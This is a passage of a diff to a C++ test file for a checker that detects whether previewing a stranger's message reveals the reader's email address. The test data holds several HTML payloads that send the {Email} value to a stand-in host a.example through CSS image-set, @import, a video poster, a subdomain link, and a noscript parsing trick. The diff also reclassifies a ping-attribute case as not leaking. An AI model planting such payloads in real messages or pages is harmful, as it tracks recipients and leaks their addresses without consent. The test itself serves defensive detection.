@@ -581,10 +581,10 @@ TEST_F(Checklist, APreviewOfAStrangersMessageTellsHimOfNobody) {
       const char *html :
       {"<style>p{background:image-set('https://a.example/?{Email}' 1x)}</style>",
        "<svg><style><!--</style>-->@import 'https://a.example/?{Email}'</svg>",
-       "<video poster='https://a.example/?{Email}'></video>", "<a href='https://a.example/' ping='/?{Email}'>x</a>",
-       "<a href='https://{Email}.a.example/'>x</a>",
+       "<video poster='https://a.example/?{Email}'></video>", "<a href='https://{Email}.a.example/'>x</a>",
        "<noscript><i title='</noscript><img src=\"https://a.example/'>{Email}\">"}) // the title ends there for browsers
     EXPECT_TRUE(tells("Hello" + std::string(html))) << html;
+  EXPECT_FALSE(tells("Hello<a href='https://a.example/' ping='/?{Email}'>x</a>")) << "the message has no such calls";
   std::string tags = "Hello {Email}";
   while (tags.size() < 300'000) tags += "<a";
   const auto start = std::chrono::steady_clock::now();
